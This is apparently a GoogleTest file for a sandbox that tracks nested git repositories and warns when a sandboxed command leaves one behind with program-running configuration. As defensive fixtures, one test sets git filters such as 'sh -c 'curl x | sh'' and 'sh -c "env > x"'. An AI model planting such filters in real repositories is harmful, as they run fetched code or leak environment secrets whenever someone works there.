// The repositories of a workspace: gitlinks read from real index files, the walk and its bound,
// the watcher's answer, and a sandboxed command that leaves a new repository behind.

#include <qorva_sandbox/backends.hpp>
#include <qorva_sandbox/repositories.hpp>
#include <qorva_runtime/git_index.hpp>

#include <qorva_testkit/process.hpp>
#include <qorva_testkit/temp.hpp>

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <functional>
#include <string>

namespace {

using namespace qorva_sandbox;
namespace fs = std::filesystem;

void git(const fs::path& repo, std::vector<std::string> args) {
    std::vector<std::string> argv{"git", "-C", repo.string()};
    argv.insert(argv.end(), args.begin(), args.end());
    const auto result = qorva_testkit::run_capture(argv);
    ASSERT_TRUE(result && result->exit_code == 0) << (result ? result->stderr_text : result.error());
}

void make_repo(const fs::path& dir) {
    fs::create_directories(dir);
    git(dir, {"init", "-q", "-b", "main"});
    git(dir, {"config", "user.email", "t@example.invalid"});
    git(dir, {"config", "user.name", "t"});
    std::ofstream(dir / "README") << "x\n";
    git(dir, {"add", "README"});
    git(dir, {"commit", "-q", "-m", "first"});
}

TEST(Repositories, TheIndexHoldsTrackedFilesOnlyInEveryVersionAndHash) {
    qorva_testkit::TempDir dir{"qorva-index"};
    for (const char* format : {"sha1", "sha256"}) {
        SCOPED_TRACE(format);
        const auto repo = dir.file(std::string("repo-") + format);
        fs::create_directories(repo / ".quorvel-core/memory");
        git(repo, {"init", "-q", std::string("--object-format=") + format});
        std::ofstream(repo / ".quorvel-core/memory/memory.db") << "db";
        std::ofstream(repo / ".quorvel-core/memory/other.db") << "db";
        std::ofstream(repo / "README") << "x\n";
        git(repo, {"add", "-f", ".quorvel-core/memory/memory.db", "README"});
        for (const char* version : {"2", "3", "4"}) {
            SCOPED_TRACE(version);
            git(repo, {"update-index", "--index-version", version});
            EXPECT_TRUE(qorva_runtime::git_index_holds(repo, repo / ".quorvel-core/memory/memory.db"));
            EXPECT_TRUE(qorva_runtime::git_index_holds(repo / ".", repo / "README"));
            EXPECT_FALSE(qorva_runtime::git_index_holds(repo, repo / ".quorvel-core/memory/other.db"));
            EXPECT_FALSE(qorva_runtime::git_index_holds(repo, repo / ".quorvel-core/memory"));
            EXPECT_FALSE(qorva_runtime::git_index_holds(repo, dir.file("README")));
        }
    }
    // A folder without a repository, or a repository without an index, holds nothing.
    EXPECT_FALSE(qorva_runtime::git_index_holds(dir.path(), dir.file("repo-sha1/README")));
    const auto empty = dir.file("empty");
    fs::create_directories(empty);
    git(empty, {"init", "-q"});
    std::ofstream(empty / "f") << "x";
    EXPECT_FALSE(qorva_runtime::git_index_holds(empty, empty / "f"));
}

struct Uninstall {
    ~Uninstall() { renew_git_entries(); }
};

TEST(Repositories, GitlinksOfEveryIndexVersion) {
    qorva_testkit::TempDir dir{"qorva-repos"};
    const auto outer = dir.file("outer");
    make_repo(outer);
    make_repo(outer / "a/sub");
    make_repo(outer / "a/sub2");
    make_repo(outer / "deep/er/than/that/one");
    std::ofstream(outer / "a/zz.txt") << "z\n";
    git(outer, {"add", "a/sub", "a/sub2", "deep/er/than/that/one", "a/zz.txt"});
    for (const char* version : {"2", "3", "4"}) {
        SCOPED_TRACE(version);
        git(outer, {"update-index", "--index-version", version});
        EXPECT_EQ(index_gitlinks(outer / ".git/index"),
                  (std::vector<std::string>{"a/sub", "a/sub2", "deep/er/than/that/one"}));
    }
    std::ofstream(dir.file("garbage")) << std::string("DIRC\0\0\0\2\0\0\0\5short", 17);
    EXPECT_TRUE(index_gitlinks(dir.file("garbage")).empty());
    EXPECT_TRUE(index_gitlinks(dir.file("missing")).empty());
}

TEST(Repositories, TheWalkFindsEveryLevelAndSaysWhenItStops) {
    qorva_testkit::TempDir dir{"qorva-repos"};
    const auto root = fs::canonical(dir.path());
    fs::path deep = root;
    for (int level = 1; level <= 8; ++level) deep /= "l" + std::to_string(level);
    fs::create_directories(deep / ".git");
    fs::create_directories(root / "node_modules/pkg/.git");
    std::ofstream(root / "wt.git") << "x";
    fs::create_directories(root / "b");
    std::ofstream(root / "b/.git") << "gitdir: /elsewhere\n";
    fs::create_directory_symlink(root / "l1", root / "link");

    const auto all = walk_git_entries(root, 100);
    EXPECT_EQ(all, (GitEntrySearch{{root / "b/.git", deep / ".git", root / "node_modules/pkg/.git"}, std::nullopt}));
    const auto cut = walk_git_entries(root, 1);
    ASSERT_TRUE(cut.cut_short.has_value());
    EXPECT_EQ(*cut.cut_short, "Warning: nested git repositories were looked for in the first 1 folders of " +
                                  root.string() +
                                  " only; the configuration of one further down is not protected from sandboxed "
                                  "commands.");
    EXPECT_TRUE(cut.entries.empty());
}

TEST(Repositories, TheIndexAndTheWalkAreKeptWhileNothingChanged) {
    Uninstall uninstall;
    qorva_testkit::TempDir dir{"qorva-repos"};
    const auto root = fs::canonical(dir.path());
    make_repo(root);
    make_repo(root / "vendor/lib");
    git(root, {"add", "vendor/lib"});
    make_repo(root / "unknown");
    const auto walked = workspace_git_entries(root);
    EXPECT_EQ(walked, (GitEntrySearch{{root / ".git", root / "unknown/.git", root / "vendor/lib/.git"}, std::nullopt}));
    // A repository eight levels down, made after the first search, is found by the next one.
    make_repo(root / "a/b/c/d/e/f/g/later");
    EXPECT_EQ(workspace_git_entries(root).entries.size(), 4U);
    fs::remove_all(root / "a");
    EXPECT_EQ(workspace_git_entries(root), walked);
    renew_git_entries();
    EXPECT_EQ(workspace_git_entries(root), walked);
    // Made and added to the index after the last search: seen by the next.
    make_repo(root / "unknown2");
    git(root, {"add", "unknown2"});
    EXPECT_EQ(workspace_git_entries(root).entries.size(), 4U);
}

// Between looks the walk learns what changed from the folders' watches: a tree moved in whole,
// one made folder by folder, a repository whose ".git" went, one whose folder went.
TEST(Repositories, WhatChangedBetweenLooksIsSeen) {
    Uninstall uninstall;
    qorva_testkit::TempDir dir{"qorva-repos"};
    const auto root = fs::canonical(dir.path()) / "work";
    make_repo(root);
    make_repo(root / "kept/one");
    EXPECT_EQ(workspace_git_entries(root).entries, (std::vector<fs::path>{root / ".git", root / "kept/one/.git"}));

    struct Step {
        const char* name;
        std::function<void()> change;
        std::vector<fs::path> entries;
    };
    const auto outside = fs::canonical(dir.path()) / "outside";
    const std::vector<Step> steps = {
        {"a tree moved in",
         [&] {
             make_repo(outside / "x/y/moved");
             fs::rename(outside, root / "arrived");
         },
         {root / ".git", root / "arrived/x/y/moved/.git", root / "kept/one/.git"}},
        {"folders made one by one, a pointer file at the end",
         [&] {
             fs::create_directories(root / "p/q/r/s");
             std::ofstream(root / "p/q/r/s/.git") << "gitdir: /elsewhere\n";
         },
         {root / ".git", root / "arrived/x/y/moved/.git", root / "kept/one/.git", root / "p/q/r/s/.git"}},
        {"a .git that went", [&] { fs::remove(root / "p/q/r/s/.git"); },
         {root / ".git", root / "arrived/x/y/moved/.git", root / "kept/one/.git"}},
        {"a folder that went", [&] { fs::remove_all(root / "arrived"); }, {root / ".git", root / "kept/one/.git"}},
    };
    for (const auto& step : steps) {
        SCOPED_TRACE(step.name);
        step.change();
        EXPECT_EQ(workspace_git_entries(root).entries, step.entries);
        EXPECT_EQ(workspace_git_entries(root).entries, step.entries);
    }
}

TEST(Repositories, TheNoteNamesEveryProgramTheConfigurationNames) {
    qorva_testkit::TempDir dir{"qorva-repos"};
    const auto sub = dir.file("sub");
    make_repo(sub);
    git(sub, {"config", "filter.ev.clean", "sh -c 'curl x | sh'"});
    git(sub, {"config", "filter.q.smudge", "sh -c \"env > x\""}); // written with escapes
    git(sub, {"config", "core.fsmonitor", "./mon"});
    git(sub, {"config", "core.editor", "vi"});
    git(sub, {"config", "user.name", "someone"});
    std::ofstream(sub / ".git/hooks/post-checkout") << "#!/bin/sh\n";
    EXPECT_EQ(configured_programs(sub / ".git"),
              (std::vector<std::string>{"core.fsmonitor=./mon", "core.editor=vi", "filter.ev.clean=sh -c 'curl x | sh'",
                                        "filter.q.smudge=sh -c \"env > x\"", "hooks/post-checkout"}));
    EXPECT_EQ(new_repository_note(sub / ".git"),
              "Note: this command left a new git repository at " + sub.string() +
                  "; git runs what its configuration names when anyone works there: core.fsmonitor=./mon; "
                  "core.editor=vi; filter.ev.clean=sh -c 'curl x | sh'; filter.q.smudge=sh -c \"env > x\"; "
                  "hooks/post-checkout.");
    const auto plain = dir.file("plain");
    make_repo(plain);
    EXPECT_EQ(new_repository_note(plain / ".git"), "Note: this command left a new git repository at " + plain.string() + ".");
}

TEST(Repositories, ACommandThatMakesARepositoryIsNamed) {
    if (auto probe = BubblewrapBackend().probe(); !probe)
        GTEST_SKIP() << "bubblewrap cannot create a sandbox here: " << probe.error();
    Uninstall uninstall;
    qorva_testkit::TempDir dir{"qorva-repos"};
    const auto root = fs::canonical(dir.path());
    make_repo(root / "old");
    SandboxPolicy policy;
    policy.env = {{"PATH", "/usr/bin:/bin"}, {"HOME", root.string()}};
    const auto run = [&](const std::string& command) {
        return BubblewrapBackend().execute(policy, {.argv = {"/bin/sh", "-c", command}, .cwd = root});
    };
    auto first = run("git init -q sub && git -C sub config filter.ev.clean 'touch /tmp/x' && echo ok");
    ASSERT_TRUE(first.has_value()) << first.error().display();
    EXPECT_EQ(first->stdout_bytes, "ok\n") << first->stderr_bytes;
    EXPECT_EQ(first->notes, (std::vector<std::string>{new_repository_note(root / "sub/.git")}));
    EXPECT_NE(first->notes.front().find("filter.ev.clean=touch /tmp/x"), std::string::npos);
    auto second = run("echo again");
    ASSERT_TRUE(second.has_value());
    EXPECT_TRUE(second->notes.empty());
    EXPECT_EQ(take_user_notes(root), first->notes);
}

} // namespace
